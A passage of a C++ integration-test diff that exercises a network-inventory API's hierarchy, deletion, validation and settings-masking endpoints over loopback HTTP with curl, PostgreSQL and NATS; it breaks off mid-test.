@@ -1,0 +1,1160 @@
+// The hierarchy and inventory administration endpoints over real HTTP: the api
+// server's router on a loopback listener, a migrated PostgreSQL database, a real
+// nats-server (a subscriber checks the notices) and curl as the client. The DNS
+// refresh is consumed by a real `lantix engine` process.
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <netinet/in.h>
+#include <signal.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+#include <atomic>
+#include <chrono>
+#include <condition_variable>
+#include <fstream>
+#include <mutex>
+#include <nlohmann/json.hpp>
+#include <sstream>
+#include <thread>
+
+#include "internal/api/httpd/server.h"
+#include "internal/api/server.h"
+#include "internal/auth/password.h"
+#include "internal/bus/nats/nats.h"
+#include "internal/bus/subjects.h"
+#include "internal/crypto/encryptor.h"
+#include "internal/store/migrations/migrations.h"
+#include "internal/store/postgres/store.h"
+#include "internal/testutil/testutil.h"
+
+namespace lantix::api {
+namespace {
+
+using nlohmann::json;
+const Context bg = Context::Background();
+
+int FreePort() {
+  int fd = socket(AF_INET, SOCK_STREAM, 0);
+  sockaddr_in a{};
+  a.sin_family = AF_INET;
+  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a);
+  socklen_t len = sizeof a;
+  getsockname(fd, reinterpret_cast<sockaddr*>(&a), &len);
+  close(fd);
+  return ntohs(a.sin_port);
+}
+
+std::string ReadFile(const std::string& path) {
+  std::ifstream in(path);
+  std::stringstream s;
+  s << in.rdbuf();
+  return s.str();
+}
+
+std::string ShellQuote(const std::string& s) {
+  std::string out = "'";
+  for (char c : s) {
+    if (c == '\'') out += "'\\''";
+    else out.push_back(c);
+  }
+  return out + "'";
+}
+
+struct Reply {
+  int status = 0;
+  json body;
+  std::string raw;
+  std::string headers;
+  std::string Message() const { return body.is_object() && body.contains("error") ? body["error"].value("message", "") : ""; }
+};
+
+// Messages seen on one subject.
+class Subscriber {
+ public:
+  Subscriber(bus::MessageBus& b, std::string_view subject) {
+    auto s = b.Subscribe(subject, [this](const std::string&, std::string_view data) {
+      std::lock_guard l(mu_);
+      seen_.emplace_back(data);
+      cv_.notify_all();
+    });
+    EXPECT_TRUE(s) << s.error().message();
+    if (s) sub_ = std::move(*s);
+  }
+  ~Subscriber() {
+    if (sub_) (void)sub_->Unsubscribe();
+  }
+  // Waits up to 5 s for a message equal to `want`.
+  bool WaitFor(const std::string& want) {
+    std::unique_lock l(mu_);
+    return cv_.wait_for(l, std::chrono::seconds(5),
+                        [&] { return std::find(seen_.begin(), seen_.end(), want) != seen_.end(); });
+  }
+  std::vector<std::string> Seen() {
+    std::lock_guard l(mu_);
+    return seen_;
+  }
+
+ private:
+  std::mutex mu_;
+  std::condition_variable cv_;
+  std::vector<std::string> seen_;
+  std::unique_ptr<bus::Subscription> sub_;
+};
+
+class AdminHTTP : public ::testing::Test {
+ protected:
+  static void SetUpTestSuite() {
+    const char* admin = std::getenv("LANTIX_TEST_DATABASE_URL");
+    const char* nats = std::getenv("LANTIX_TEST_NATS_URL");
+    if (!admin || !*admin || !nats || !*nats) return;
+    s_ = new Shared();
+    s_->admin_url = admin;
+    s_->nats_url = nats;
+    s_->db_url = testutil::CreateTestDatabase(admin, "adminhttp");
+    auto migrated = store::Migrate(s_->db_url, {});
+    if (!migrated) {
+      ADD_FAILURE() << migrated.error().message();
+      return;
+    }
+    logging::Options quiet;
+    quiet.level = logging::Level::kError;
+    auto st = store::postgres::New(bg, s_->db_url, logging::Logger(quiet));
+    if (!st) {
+      ADD_FAILURE() << st.error().message();
+      return;
+    }
+    s_->store = std::move(*st);
+    auto enc = crypto::NewEncryptor("MDEyMzQ1Njc4OWFiY2RlZjAxMjM0NTY3ODlhYmNkZWY=");
+    s_->store->SetEncryptor(*enc);
+    auto b = bus::nats::Connect(bg, nats, "");
+    if (!b) {
+      ADD_FAILURE() << b.error().message();
+      return;
+    }
+    s_->bus = std::move(*b);
+    s_->cfg.JWTSecret = "admin-http-test-secret-32-bytes!";
+    s_->cfg.BcryptCost = 4;
+    s_->cfg.AccessTokenTTL = std::chrono::hours(1);
+    s_->cfg.RefreshTokenTTL = std::chrono::hours(2);
+    s_->port = StartServer(s_->bus.get(), &s_->server, &s_->listener);
+    s_->port_no_bus = StartServer(nullptr, &s_->server_no_bus, &s_->listener_no_bus);
+    for (auto [name, role, token] : {std::tuple{"adm-admin", "admin", &s_->admin_token},
+                                     std::tuple{"adm-engineer", "engineer", &s_->engineer_token},
+                                     std::tuple{"adm-operator", "operator", &s_->operator_token}}) {
+      store::AppUser u;
+      u.Username = name;
+      u.PasswordHash = *auth::HashPassword("Passw0rd!", 4);
+      u.Role = role;
+      u.IsActive = true;
+      u.AuthSource = "local";
+      EXPECT_TRUE(s_->store->CreateUser(bg, u));
+      *token = *auth::IssueAccessToken(s_->cfg, u.ID, u.Username, u.Role);
+    }
+  }
+
+  static int StartServer(bus::MessageBus* b, std::unique_ptr<Server>* server,
+                         std::unique_ptr<httpd::Server>* listener) {
+    ServerOptions opts;
+    opts.bus = b;
+    // The real converter behind a wrapper that counts its runs and holds each long
+    // enough for concurrent requests to meet it.
+    s_->render_count = ::testing::TempDir() + "/adminhttp-renders-" + std::to_string(getpid());
+    std::string wrapper = ::testing::TempDir() + "/adminhttp-rsvg-" + std::to_string(getpid());
+    std::ofstream(wrapper) << "#!/bin/sh\necho run >> " << s_->render_count << "\nsleep 1\nexec rsvg-convert \"$@\"\n";
+    chmod(wrapper.c_str(), 0700);
+    opts.icon_converter = wrapper;
+    config::APIConfig api_cfg;
+    logging::Options quiet;
+    quiet.level = logging::Level::kError;
+    auto srv = Server::New(*s_->store, s_->cfg, opts, api_cfg, logging::Logger(quiet));
+    EXPECT_TRUE(srv);
+    *server = std::move(*srv);
+    int port = FreePort();
+    auto l = httpd::Listen("127.0.0.1:" + std::to_string(port), (*server)->Router());
+    EXPECT_TRUE(l) << l.error().message();
+    *listener = std::move(*l);
+    (*listener)->Start();
+    return port;
+  }
+
+  static void TearDownTestSuite() {
+    if (!s_) return;
+    if (s_->listener) (void)s_->listener->Shutdown(std::chrono::seconds(2));
+    if (s_->listener_no_bus) (void)s_->listener_no_bus->Shutdown(std::chrono::seconds(2));
+    s_->listener.reset();
+    s_->listener_no_bus.reset();
+    s_->server.reset();
+    s_->server_no_bus.reset();
+    if (s_->bus) s_->bus->Close();
+    if (s_->store) s_->store->Close();
+    s_->store.reset();
+    testutil::DropTestDatabase(s_->admin_url, s_->db_url);
+  }
+
+  void SetUp() override {
+    LANTIX_REQUIRE_DATABASE(admin);
+    LANTIX_REQUIRE_NATS(nats);
+    if (testutil::CommandOutput("command -v curl").empty()) {
+      if (testutil::InCI()) FAIL() << "curl is missing";
+      GTEST_SKIP() << "curl is missing";
+    }
+    ASSERT_NE(s_, nullptr);
+    ASSERT_NE(s_->store, nullptr);
+    ASSERT_NE(s_->bus, nullptr);
+  }
+
+  // One request with curl; `token` empty sends no cookie.
+  static Reply Call(const std::string& method, const std::string& path, const json& body = nullptr,
+                    const std::string* token = nullptr, bool with_bus = true) {
+    static std::atomic<int> n{0};
+    std::string base = ::testing::TempDir() + "/adminhttp-" + std::to_string(getpid()) + "-" + std::to_string(++n);
+    std::string cmd = "curl -s -S -g -o " + base + ".out -D " + base + ".hdr -w '%{http_code}' -X " + method;
+    const std::string& tok = token ? *token : s_->admin_token;
+    if (!tok.empty()) cmd += " -b " + ShellQuote("lantix_access=" + tok);
+    if (!body.is_null()) {
+      std::ofstream(base + ".in") << body.dump();
+      cmd += " -H 'Content-Type: application/json' --data-binary @" + base + ".in";
+    }
+    int port = with_bus ? s_->port : s_->port_no_bus;
+    cmd += " " + ShellQuote("http://127.0.0.1:" + std::to_string(port) + "/api/v1" + path);
+    Reply r;
+    std::string code = testutil::CommandOutput(cmd);
+    r.status = std::atoi(code.c_str());
+    r.raw = ReadFile(base + ".out");
+    r.headers = ReadFile(base + ".hdr");
+    if (!r.raw.empty()) {
+      try {
+        r.body = json::parse(r.raw);
+      } catch (const std::exception&) {
+      }
+    }
+    for (const char* ext : {".out", ".hdr", ".in"}) ::unlink((base + ext).c_str());
+    return r;
+  }
+
+  static std::string Unique(const std::string& prefix) {
+    static std::atomic<int> n{0};
+    return prefix + "-" + std::to_string(getpid()) + "-" + std::to_string(++n);
+  }
+
+  static store::postgres::Store& DB() { return *s_->store; }
+
+  static std::string One(const std::string& sql, const store::postgres::Args& args = store::postgres::Args()) {
+    auto rows = DB().QueryRow(bg, sql, args);
+    EXPECT_TRUE(rows) << sql << ": " << (rows ? "" : rows.error().message());
+    if (!rows) return "";
+    std::optional<std::string> v;
+    EXPECT_TRUE(rows->Scan(v));
+    return v.value_or("");
+  }
+
+  struct Chain {
+    std::string network, network_name, as, rd, pi, area;
+    std::string Path(int depth) const {
+      std::string p = "/networks/" + network;
+      if (depth >= 1) p += "/autonomous-systems/" + as;
+      if (depth >= 2) p += "/routing-domains/" + rd;
+      if (depth >= 3) p += "/protocol-instances/" + pi;
+      if (depth >= 4) p += "/areas/" + area;
+      return p;
+    }
+  };
+
+  // A network made by the store, and the levels below it made over HTTP.
+  static Chain MakeChain(uint32_t asn) {
+    Chain c;
+    store::Network n;
+    n.Name = Unique("net");
+    EXPECT_TRUE(DB().CreateNetwork(bg, n));
+    c.network = n.ID;
+    c.network_name = n.Name;
+    auto as = Call("POST", c.Path(0) + "/autonomous-systems", {{"asn", asn}, {"name", "core"}});
+    EXPECT_EQ(as.status, 201) << as.raw;
+    c.as = as.body.value("id", "");
+    auto rd = Call("POST", c.Path(1) + "/routing-domains", {{"name", "main"}});
+    EXPECT_EQ(rd.status, 201) << rd.raw;
+    c.rd = rd.body.value("id", "");
+    EXPECT_EQ(rd.body.value("type", ""), "global");
+    auto pi = Call("POST", c.Path(2) + "/protocol-instances", {{"protocol", "ospfv2"}, {"process_id", "1"}});
+    EXPECT_EQ(pi.status, 201) << pi.raw;
+    c.pi = pi.body.value("id", "");
+    EXPECT_EQ(pi.body.value("address_family", ""), "ipv4");
+    auto area = Call("POST", c.Path(3) + "/areas", {{"area_id", "0.0.0.0"}});
+    EXPECT_EQ(area.status, 201) << area.raw;
+    c.area = area.body.value("id", "");
+    EXPECT_EQ(area.body.value("area_type", ""), "normal");
+    return c;
+  }
+
+  // A collector configuration homed in `area` (empty: no home) whose hierarchy copy
+  // names the chain.
+  static std::string AddCollector(const Chain& c, const std::string& area, uint32_t asn,
+                                  const std::string& mode = "ospf") {
+    json cfg = {{"discovery_mode", mode},
+                {"hierarchy",
+                 {{"network", c.network_name},
+                  {"asn", asn},
+                  {"routing_domain", "main"},
+                  {"protocol", "ospfv2"},
+                  {"process_id", "1"},
+                  {"area", "0.0.0.0"}}},
+                {"snmp", {{"target", "127.0.0.1"}}}};
+    std::optional<std::string> home;
+    if (!area.empty()) home = area;
+    return One("INSERT INTO collector_config (name, config, area_id, enabled) VALUES ($1, $2::jsonb, $3::uuid, true) "
+               "RETURNING id::text",
+               store::postgres::Args(Unique("rec"), cfg.dump(), home));
+  }
+
+  static std::string AddDevice(const std::string& router_id, const std::string& area, bool collector = false) {
+    std::string id = One("INSERT INTO device (router_id, hostname, is_collector) VALUES ($1::inet, $2, $3) "
+                         "RETURNING id::text",
+                         store::postgres::Args(router_id, Unique("dev"), collector));
+    if (!area.empty()) {
+      One("INSERT INTO device_area_membership (device_id, area_id) VALUES ($1::uuid, $2::uuid) RETURNING id::text",
+          store::postgres::Args(id, area));
+    }
+    return id;
+  }
+
+  struct Shared {
+    std::string admin_url, nats_url, db_url;
+    std::unique_ptr<store::postgres::Store> store;
+    std::unique_ptr<bus::MessageBus> bus;
+    auth::Config cfg;
+    std::unique_ptr<Server> server, server_no_bus;
+    std::unique_ptr<httpd::Server> listener, listener_no_bus;
+    int port = 0, port_no_bus = 0;
+    std::string admin_token, engineer_token, operator_token;
+    std::string render_count;
+  };
+  static inline Shared* s_ = nullptr;
+};
+
+// ---- hierarchy ----
+
+TEST_F(AdminHTTP, RenamesAndASNChangesReachTheCollectorConfigurations) {
+  Chain c = MakeChain(65010);
+  std::string rec = AddCollector(c, c.area, 65010);
+  auto version = [&] { return std::stoll(One("SELECT config_version::text FROM collector_config WHERE id = $1::uuid",
+                                             store::postgres::Args(rec))); };
+  auto copy = [&](const char* key) {
+    return One("SELECT config->'hierarchy'->>$2 FROM collector_config WHERE id = $1::uuid",
+               store::postgres::Args(rec, std::string(key)));
+  };
+  int64_t v0 = version();
+
+  std::string new_name = Unique("renamed");
+  auto r = Call("PUT", c.Path(0), {{"name", new_name}, {"snmp_retries", 0}, {"mpls_discovery", "auto"}});
+  ASSERT_EQ(r.status, 200) << r.raw;
+  EXPECT_EQ(r.body["name"], new_name);
+  EXPECT_EQ(r.body["snmp_retries"], 0);
+  EXPECT_EQ(r.body["mpls_discovery"], "on");
+  EXPECT_EQ(copy("network"), new_name);
+  EXPECT_GT(version(), v0);
+
+  // A BMP target of the AS hears about the ASN change, then the AS itself.
+  std::string target = One(
+      "INSERT INTO bmp_target (name, router_ip, as_id, routing_domain_id) VALUES ($1, '127.0.0.1', $2::uuid, "
+      "$3::uuid) RETURNING id::text",
+      store::postgres::Args(Unique("bmp"), c.as, c.rd));
+  Subscriber as_sub(*s_->bus, bus::kASUpdatedSubject);
+  Subscriber bmp_sub(*s_->bus, bus::kBMPTargetUpdatedSubject);
+  int64_t v1 = version();
+  r = Call("PUT", c.Path(1), {{"asn", 65011}});
+  ASSERT_EQ(r.status, 200) << r.raw;
+  EXPECT_EQ(r.body["asn"], 65011);
+  EXPECT_EQ(copy("asn"), "65011");
+  EXPECT_GT(version(), v1);
+  EXPECT_TRUE(bmp_sub.WaitFor("{\"id\":\"" + target + "\"}")) << ::testing::PrintToString(bmp_sub.Seen());
+  EXPECT_TRUE(as_sub.WaitFor("{\"id\":\"" + c.as + "\"}")) << ::testing::PrintToString(as_sub.Seen());
+  std::string detail = One(
+      "SELECT detail::text FROM audit_log WHERE entity_type = 'autonomous_system' AND entity_id = $1 AND action = "
+      "'update' ORDER BY created_at DESC LIMIT 1",
+      store::postgres::Args(c.as));
+  EXPECT_EQ(json::parse(detail), json({{"asn", 65011}, {"asn_changed", true}}));
+
+  r = Call("PUT", c.Path(2), {{"name", "backbone"}});
+  ASSERT_EQ(r.status, 200) << r.raw;
+  EXPECT_EQ(copy("routing_domain"), "backbone");
+  r = Call("PUT", c.Path(3), {{"process_id", "7"}, {"protocol", "ospfv2"}, {"address_family", "ipv4"}});
+  ASSERT_EQ(r.status, 200) << r.raw;
+  EXPECT_EQ(copy("process_id"), "7");
+  r = Call("PUT", c.Path(4), {{"area_id", "0.0.0.9"}, {"default_cost", nullptr}});
+  ASSERT_EQ(r.status, 200) << r.raw;
+  EXPECT_EQ(copy("area"), "0.0.0.9");
+}
+
+TEST_F(AdminHTTP, HierarchyRequestsAreValidatedBeforeAnythingIsWritten) {
+  Chain c = MakeChain(65020);
+  Chain other = MakeChain(65021);
+  const std::string unknown = "00000000-0000-4000-8000-000000000001";
+  struct Case {
+    const char* what;
+    std::string method, path;
+    json body;
+    int status;
+    std::string message;
+  } cases[] = {
+      {"string where an integer belongs", "PUT", c.Path(0), {{"snmp_retries", "3"}}, 400,
+       "invalid type for snmp_retries: expected integer"},
+      {"number where a flag belongs", "PUT", c.Path(0), {{"poller_paused", 1}}, 400,
+       "invalid type for poller_paused: expected boolean"},
+      {"null for a required flag", "PUT", c.Path(0), {{"counters_enabled", nullptr}}, 400,
+       "invalid type for counters_enabled: expected boolean"},
+      {"retries below range", "PUT", c.Path(0), {{"snmp_retries", -1}}, 400, "snmp_retries must be between 0 and 10"},
+      {"mpls in capitals", "PUT", c.Path(0), {{"mpls_discovery", "ON"}}, 400, "mpls_discovery must be 'on' or 'off'"},
+      {"network name with a space", "PUT", c.Path(0), {{"name", "a b"}}, 400,
+       "name must contain only letters, numbers, hyphens, and underscores"},
+      {"network name of another network", "PUT", c.Path(0), {{"name", other.network_name}}, 409,
+       "already exists (duplicate name or key)"},
+      {"unknown network", "PUT", "/networks/" + unknown, json::object(), 404, "network not found"},
+      {"malformed path UUID", "PUT", "/networks/not-a-uuid", json::object(), 400, ""},
+      {"AS under another network", "PUT", "/networks/" + other.network + "/autonomous-systems/" + c.as,
+       {{"name", "x"}}, 404, "resource not found under this hierarchy path"},
+      {"AS number zero", "PUT", c.Path(1), {{"asn", 0}}, 400, "asn must be between 1 and 4294967295"},
+      {"AS number as text", "PUT", c.Path(1), {{"asn", "65000"}}, 400, "invalid type for asn: expected integer"},
+      {"negative ASN on create", "POST", c.Path(0) + "/autonomous-systems", {{"asn", -5}}, 400, "invalid JSON body"},
+      {"create without ASN", "POST", c.Path(0) + "/autonomous-systems", {{"name", "x"}}, 400, "asn is required"},
+      {"duplicate ASN", "POST", c.Path(0) + "/autonomous-systems", {{"asn", 65020}}, 409,
+       "already exists (duplicate name or key)"},
+      {"domain type in capitals", "POST", c.Path(1) + "/routing-domains", {{"name", "v"}, {"type", "VRF"}}, 400,
+       "type must be one of global, vrf, l3vpn"},
+      {"domain name too long", "POST", c.Path(1) + "/routing-domains", {{"name", std::string(256, 'n')}}, 400,
+       "name exceeds maximum length"},
+      {"parent in another AS", "POST", c.Path(1) + "/routing-domains", {{"name", "child"}, {"parent_id", other.rd}},
+       400, "parent_id must name another routing domain of the same autonomous system"},
+      {"parent that does not exist", "POST", c.Path(1) + "/routing-domains", {{"name", "child"}, {"parent_id", unknown}},
+       400, "parent_id must name another routing domain of the same autonomous system"},
+      {"parent is the domain itself", "PUT", c.Path(2), {{"parent_id", c.rd}}, 400,
+       "parent_id must not be the routing domain itself or one of its descendants"},
+      {"wrongly typed domain name", "PUT", c.Path(2), {{"name", 5}}, 400, "invalid type for name: expected string"},
+      {"unknown protocol", "POST", c.Path(2) + "/protocol-instances", {{"protocol", "rip"}, {"process_id", "1"}}, 400,
+       "protocol must be one of: ospfv2, ospfv3, isis, eigrp, bgp"},
+      {"OSPFv2 over IPv6", "POST", c.Path(2) + "/protocol-instances",
+       {{"protocol", "ospfv2"}, {"process_id", "2"}, {"address_family", "ipv6"}}, 400,
+       "OSPFv2 only supports address_family 'ipv4'"},
+      {"BGP process that is no ASN", "POST", c.Path(2) + "/protocol-instances", {{"protocol", "bgp"}, {"process_id", "0"}},
+       400, "BGP process_id must be a valid ASN (1-4294967295)"},
+      {"process ID longer than its column", "POST", c.Path(2) + "/protocol-instances",
+       {{"protocol", "isis"}, {"process_id", std::string(51, 'p')}}, 400,
+       "process_id exceeds maximum length (50 chars)"},
+      {"description longer than its column", "POST", c.Path(2) + "/protocol-instances",
+       {{"protocol", "isis"}, {"process_id", "9"}, {"description", std::string(101, 'd')}}, 400,
+       "description exceeds maximum length"},
+      {"protocol changed in place", "PUT", c.Path(3), {{"protocol", "isis"}}, 409,
+       "protocol and address_family identify the collector publish subject and cannot be changed in place — create a "
+       "new protocol instance instead"},
+      {"area type outside the list", "PUT", c.Path(4), {{"area_type", ""}}, 400,
+       "area_type must be one of: normal, stub, totally_stub, nssa, totally_nssa, level-1, level-2"},
+      {"area label longer than its column", "POST", c.Path(3) + "/areas", {{"area_id", std::string(51, '1')}}, 400,
+       "area_id exceeds maximum length (50 chars)"},
+      {"operator may not write", "PUT", c.Path(0), {{"description", "x"}}, 403, ""},
+  };
+  std::string before = One("SELECT row_to_json(n)::text FROM network n WHERE id = $1::uuid", store::postgres::Args(c.network));
+  for (const auto& k : cases) {
+    const std::string* tok = std::string(k.what) == "operator may not write" ? &s_->operator_token : nullptr;
+    Reply r = Call(k.method, k.path, k.body, tok);
+    EXPECT_EQ(r.status, k.status) << k.what << ": " << r.raw;
+    if (!k.message.empty()) {
+      EXPECT_EQ(r.Message(), k.message) << k.what;
+    }
+  }
+  // The refused network updates changed nothing.
+  EXPECT_EQ(One("SELECT row_to_json(n)::text FROM network n WHERE id = $1::uuid", store::postgres::Args(c.network)), before);
+  Reply code = Call("POST", c.Path(2) + "/protocol-instances", {{"protocol", "rip"}, {"process_id", "1"}});
+  EXPECT_EQ(code.body["error"]["code"], "INVALID_PROTOCOL");
+  EXPECT_EQ(code.body["error"]["field"], "protocol");
+
+  // A descendant as parent: the store's walk refuses it.
+  auto child = Call("POST", c.Path(1) + "/routing-domains", {{"name", "child"}, {"parent_id", c.rd}});
+  ASSERT_EQ(child.status, 201) << child.raw;
+  auto loop = Call("PUT", c.Path(2), {{"parent_id", child.body["id"]}});
+  EXPECT_EQ(loop.status, 400) << loop.raw;
+  EXPECT_EQ(loop.Message(), "parent_id must not be the routing domain itself or one of its descendants");
+  EXPECT_EQ(One("SELECT COALESCE(parent_id::text, '') FROM routing_domain WHERE id = $1::uuid", store::postgres::Args(c.rd)), "");
+
+  // BGP: the address family is forced to "multi", and a second instance is refused.
+  auto bgp = Call("POST", c.Path(2) + "/protocol-instances",
+                  {{"protocol", "bgp"}, {"process_id", "65001"}, {"address_family", "ipv4"}});
+  ASSERT_EQ(bgp.status, 201) << bgp.raw;
+  EXPECT_EQ(bgp.body["address_family"], "multi");
+  auto bgp2 = Call("POST", c.Path(2) + "/protocol-instances", {{"protocol", "bgp"}, {"process_id", "65001"}});
+  EXPECT_EQ(bgp2.status, 409);
+  EXPECT_EQ(bgp2.Message(), "a BGP protocol instance already exists for this routing domain");
+}
+
+TEST_F(AdminHTTP, CoveredDeletionsNeedForceAndDisableTheDoomedCollectors) {
+  Chain c = MakeChain(65030);
+  Chain home = MakeChain(65031);
+  // A recorder homed in another network's area that also feeds this chain's area.
+  std::string feeding = AddCollector(home, home.area, 65031);
+  ASSERT_TRUE(DB().UpsertCollectorAreaCoverage(bg, feeding, c.area));
+  std::string homed_here = AddCollector(c, c.area, 65030);
+
+  for (int depth : {1, 2, 3, 4}) {
+    Reply r = Call("DELETE", c.Path(depth));
+    EXPECT_EQ(r.status, 409) << depth << ": " << r.raw;
+    EXPECT_NE(r.Message().find("it is fed by recorder \""), std::string::npos) << r.Message();
+    EXPECT_NE(r.Message().find("(home area 0.0.0.0)"), std::string::npos) << r.Message();
+  }
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM area WHERE id = $1::uuid", store::postgres::Args(c.area)), "1");
+  EXPECT_EQ(One("SELECT enabled::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(homed_here)),
+            "true");
+
+  Reply forced = Call("DELETE", c.Path(4) + "?force=true");
+  ASSERT_EQ(forced.status, 204) << forced.raw;
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM area WHERE id = $1::uuid", store::postgres::Args(c.area)), "0");
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM deleted_area WHERE id = $1::uuid", store::postgres::Args(c.area)),
+            "1");
+  // The recorder homed elsewhere keeps running; the one homed in the area went with it.
+  EXPECT_EQ(One("SELECT enabled::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(feeding)),
+            "true");
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(homed_here)),
+            "0");
+
+  // Deleting a network is never refused by a recorder.
+  Reply area2 = Call("POST", c.Path(3) + "/areas", {{"area_id", "0.0.0.5"}});
+  ASSERT_EQ(area2.status, 201) << area2.raw;
+  ASSERT_TRUE(DB().UpsertCollectorAreaCoverage(bg, feeding, std::string(area2.body["id"])));
+  EXPECT_EQ(Call("DELETE", c.Path(3)).status, 409);
+  Reply net = Call("DELETE", c.Path(0));
+  EXPECT_EQ(net.status, 204) << net.raw;
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM network WHERE id = $1::uuid", store::postgres::Args(c.network)), "0");
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM deleted_area WHERE id = $1::uuid",
+                store::postgres::Args(std::string(area2.body["id"]))),
+            "1");
+  EXPECT_EQ(Call("DELETE", c.Path(0)).status, 404);
+}
+
+TEST_F(AdminHTTP, AFailedHistoryPurgeUndoesTheWholeDeletion) {
+  Chain c = MakeChain(65040);
+  std::string rec = AddCollector(c, c.area, 65040);
+  // The database refuses every purge of snapshots (a statement trigger fires even
+  // when no row matches).
+  ASSERT_TRUE(DB().Exec(bg,
+                        "CREATE OR REPLACE FUNCTION admin_test_refuse() RETURNS trigger LANGUAGE plpgsql AS "
+                        "$$BEGIN RAISE EXCEPTION 'history is kept'; END$$"));
+  ASSERT_TRUE(DB().Exec(bg,
+                        "CREATE TRIGGER admin_test_refuse_purge BEFORE DELETE ON topology_snapshot "
+                        "FOR EACH STATEMENT EXECUTE FUNCTION admin_test_refuse()"));
+  Reply r = Call("DELETE", c.Path(3) + "?delete_history=true");
+  EXPECT_EQ(r.status, 500) << r.raw;
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM protocol_instance WHERE id = $1::uuid", store::postgres::Args(c.pi)), "1");
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM deleted_area WHERE id = $1::uuid", store::postgres::Args(c.area)),
+            "0");
+  EXPECT_EQ(One("SELECT enabled::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(rec)), "true");
+  // Without the history flag (or with "TRUE") the purge is not asked for and the deletion goes through.
+  Reply kept = Call("DELETE", c.Path(3) + "?delete_history=TRUE");
+  EXPECT_EQ(kept.status, 204) << kept.raw;
+  ASSERT_TRUE(DB().Exec(bg, "DROP TRIGGER admin_test_refuse_purge ON topology_snapshot"));
+}
+
+TEST_F(AdminHTTP, DeletingAnASNotifiesTheBus) {
+  Chain c = MakeChain(65050);
+  Subscriber as_sub(*s_->bus, bus::kASUpdatedSubject);
+  Reply r = Call("DELETE", c.Path(1));
+  ASSERT_EQ(r.status, 204) << r.raw;
+  EXPECT_TRUE(as_sub.WaitFor("{\"id\":\"" + c.as + "\"}"));
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM routing_domain WHERE id = $1::uuid", store::postgres::Args(c.rd)), "0");
+}
+
+TEST_F(AdminHTTP, EIGRPRecordersGuardLayer2Enrichment) {
+  Chain c = MakeChain(65055);
+  auto add = [&](const std::string& name, const json& cfg, bool enabled) {
+    return One("INSERT INTO collector_config (name, config, enabled, area_id) VALUES ($1, $2::jsonb, $3, $4::uuid) "
+               "RETURNING id::text",
+               store::postgres::Args(name, cfg.dump(), enabled, c.area));
+  };
+  json hierarchy = {{"network", c.network_name}, {"asn", 65001.0}, {"process_id", 100}, {"area", "0"}};
+  std::string listed = add(Unique("eigrp-a"),
+                           {{"discovery_mode", "eigrp-snmp"},
+                            {"hierarchy", hierarchy},
+                            {"snmp", {{"targets", {"r1", "", "r2", "r1"}}, {"target", "r2"}}},
+                            {"eigrp", {{"as_number", 100}, {"route_walk_interval_seconds", 600}}}},
+                           true);
+  std::string bad_interval = add(Unique("eigrp-b"),
+                                 {{"discovery_mode", "eigrp-snmp"},
+                                  {"hierarchy", hierarchy},
+                                  {"snmp", {{"target", "r3"}}},
+                                  {"eigrp", {{"route_walk_interval_seconds", 301}}}},
+                                 true);
+  std::string disabled = add(Unique("eigrp-c"),
+                             {{"discovery_mode", "eigrp-snmp"}, {"hierarchy", hierarchy}, {"snmp", json::object()}}, false);
+  std::string no_network = add(Unique("eigrp-d"),
+                               {{"discovery_mode", "eigrp-snmp"}, {"hierarchy", {{"asn", 1}}}, {"snmp", json::object()}},
+                               true);
+  auto recs = DB().ListEigrpRecorders(bg);
+  ASSERT_TRUE(recs) << recs.error().message();
+  const store::EigrpRecorder* mine = nullptr;
+  for (const auto& r : *recs) {
+    EXPECT_NE(r.ConfigID, bad_interval);
+    EXPECT_NE(r.ConfigID, disabled);
+    EXPECT_NE(r.ConfigID, no_network);
+    if (r.ConfigID == listed) mine = &r;
+  }
+  ASSERT_NE(mine, nullptr);
+  EXPECT_EQ(mine->SeedTargets, (std::vector<std::string>{"r1", "r2"}));
+  EXPECT_EQ(mine->ASFilter, 100u);
+  EXPECT_EQ(mine->RouteWalkInterval, std::chrono::seconds(600));
+  EXPECT_EQ(mine->Hierarchy.ASN, 65001u);
+  EXPECT_EQ(mine->Hierarchy.DomainType, "global");
+  EXPECT_EQ(mine->Hierarchy.ProcessID, "");  // a number is no process ID text
+  EXPECT_EQ(mine->Hierarchy.Protocol, "eigrp");
+
+  Reply refused = Call("PUT", c.Path(0), {{"l2_enrichment_enabled", false}, {"description", "kept out"}});
+  EXPECT_EQ(refused.status, 409) << refused.raw;
+  EXPECT_EQ(refused.Message(), "cannot disable L2 enrichment on '" + c.network_name +
+                                   "': an EIGRP recorder builds its topology from LLDP/CDP data (EIGRP has no LSDB). "
+                                   "Remove the recorder first.");
+  EXPECT_EQ(One("SELECT COALESCE(description, '') FROM network WHERE id = $1::uuid", store::postgres::Args(c.network)), "");
+  EXPECT_EQ(Call("PUT", c.Path(0), {{"l2_enrichment_enabled", true}}).status, 200);
+}
+
+// ---- settings and the DNS refresh ----
+
+TEST_F(AdminHTTP, SystemSettingsAreMaskedAndWrittenAllOrNothing) {
+  ASSERT_TRUE(DB().SetSystemSetting(bg, "snmp.default_community", "very-secret-community"));
+  Reply get = Call("GET", "/settings/system");
+  ASSERT_EQ(get.status, 200) << get.raw;
+  EXPECT_EQ(get.body["snmp.default_community"], "***");
+  EXPECT_EQ(get.raw.find("very-secret-community"), std::string::npos);
+
+  std::string before = One("SELECT value FROM system_setting WHERE key = 'auth.local_login'");
+  Reply mixed = Call("PUT", "/settings/system", {{"settings", {{"auth.local_login", "disabled"}, {"no.such.key", "1"}}}});
+  EXPECT_EQ(mixed.status, 400);
+  EXPECT_EQ(mixed.Message(), "unknown setting: no.such.key");
+  EXPECT_EQ(One("SELECT value FROM system_setting WHERE key = 'auth.local_login'"), before);
+  struct Case {
+    json settings;
+    std::string message;
+  } refused[] = {
